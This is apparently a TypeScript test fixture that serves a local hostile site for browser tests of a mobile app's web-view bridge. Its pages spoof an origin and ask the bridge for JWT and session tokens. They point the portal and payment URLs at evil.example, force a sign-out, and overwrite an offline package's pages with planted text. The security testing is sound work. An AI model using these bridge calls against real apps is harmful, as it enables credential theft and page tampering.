/**
 * A hostile site for the browser tests, on a loopback port of its own (another origin than the
 * app, the simulator and the package host, on the same host name):
 * - "/attack.html?claim=<address>": speaks the web view's page protocol as a page shim would,
 *   claims `claim` as its address in its hello and its calls, and asks for everything the bridge
 *   hands out (credentials, replies, native pages, a sign-out, the payment page, the embedded
 *   page's token). Whatever reaches it, on its port or its window, lands in `window.__got`.
 * - "/bounce.html?to=<address>": no shim; sends the frame on to `to` at once.
 * - "/frame-host.html?host=<origin>": frames the package host and asks its store to list, read and
 *   overwrite the offline package's pages; every answer lands in `window.__answers`.
 */
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

export const PLANTED_TEXT = 'planted by the hostile site';

/** The bridge calls the attack page makes: each action of "jsToNative", then the embedded page's asks. */
const ATTACK_CALLS = [
  ['jsToNative', { action: 'jwtToken', function: 'cb' }],
  ['jsToNative', { action: 'getAuthSessionId', function: 'cb' }],
  ['jsToNative', { action: 'getNativeConfig', function: 'cb' }],
  ['jsToNative', { action: 'getPageKey', function: 'cb' }],
  ['jsToNative', { action: 'getParamsEncrypt', function: 'cb' }],
  ['jsToNative', { action: 'copyToNative', params: { key: 'HOSTILE-COPY' }, function: 'cb' }],
  ['jsToNative', { action: 'saveClientPortalUrl', params: { url: 'https://evil.example/portal' } }],
  ['jsToNative', { action: 'toNative', params: { url: '/mine/pass_manager' } }],
  ['jsToNative', { action: 'onIntelDeposit', params: { url: 'https://evil.example/pay', pageData: {} } }],
  ['jsToNative', { action: 'logout', params: { code: 2009 } }],
  ['bridge', { type: 'REQUEST_INIT_WIDGET' }],
  ['bridge', { type: 'REQUEST_TOKEN' }],
] as const;

const page = (title: string, script: string) =>
  `<!doctype html><html lang="en"><head><meta charset="utf-8"><title>${title}</title></head>` +
  `<body><h1 id="title">${title}</h1><script>${script}</script></body></html>`;

function attackPage(): string {
  return page(
    'Hostile page',
    `
const claim = new URLSearchParams(location.search).get('claim') || location.href;
const got = (window.__got = []);
window.cb = (v) => got.push({ reply: v });
addEventListener('message', (e) => got.push({ window: e.data }));
const channel = new MessageChannel();
channel.port1.onmessage = (e) => got.push({ port: e.data });
parent.postMessage({ kind: 'h5-bridge-hello', href: claim }, '*', [channel.port2]);
for (const [name, message] of ${JSON.stringify(ATTACK_CALLS)})
  channel.port1.postMessage({ kind: 'call', name, args: [JSON.stringify(message)], href: claim });
channel.port1.postMessage({ kind: 'console', level: 'error', text: 'hostile calls sent' });
window.__sent = true;
`,
  );
}

function bouncePage(): string {
  return page('Bounce', `location.replace(new URLSearchParams(location.search).get('to'));`);
}

function frameHostPage(): string {
  return page(
    'Hostile host framer',
    `
const host = new URLSearchParams(location.search).get('host');
const answers = (window.__answers = []);
addEventListener('message', (e) => { if (e.origin === host) answers.push(e.data); });
const frame = document.createElement('iframe');
frame.src = host + '/index.html';
frame.onload = () => {
  const bytes = () => new TextEncoder().encode('<!doctype html><p id="route-title">${PLANTED_TEXT}</p>').buffer;
  const calls = [
    { op: 'list', path: 'h5-assets' },
    { op: 'list', path: 'h5-assets/dist' },
    { op: 'read', path: 'h5-assets/dist/index.html' },
    { op: 'write', path: 'h5-assets/dist/index.html', bytes: bytes() },
    { op: 'write', path: 'h5/dist/index.html', bytes: bytes() },
  ];
  calls.forEach((c, i) => frame.contentWindow.postMessage({ kind: 'package-store', id: i + 1, ...c }, '*', c.bytes ? [c.bytes] : []));
  window.__sent = true;
};
document.body.append(frame);
`,
  );
}

export interface HostileSite {
  origin: string;
  /** The requests the site received, as "METHOD /path?query", oldest first. */
  received: string[];
  close(): Promise<void>;
}

/** Starts the hostile site on a free loopback port. */
export function startHostileSite(): Promise<HostileSite> {
  const pages: Record<string, () => string> = {
    '/attack.html': attackPage,
    '/bounce.html': bouncePage,
    // A page of its own that says nothing to the app (no shim).
    '/plain.html': () => page('Foreign page', ''),
    '/frame-host.html': frameHostPage,
  };
  const received: string[] = [];
  const server: Server = createServer((req, res) => {
    received.push(`${req.method} ${req.url}`);
    const build = pages[new URL(req.url ?? '/', 'http://hostile').pathname];
    if (!build) {
      res.writeHead(404, { 'Content-Type': 'text/plain' }).end('Not found');
      return;
    }
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8', 'Cache-Control': 'no-store' });
    res.end(build());
  });
  return new Promise((resolve, reject) => {
    server.once('error', reject);
    server.listen(0, '127.0.0.1', () => {
      const { port } = server.address() as AddressInfo;
      resolve({
        origin: `http://127.0.0.1:${port}`,
        received,
        close: () => new Promise<void>((done) => server.close(() => done())),
      });
    });
  });
}
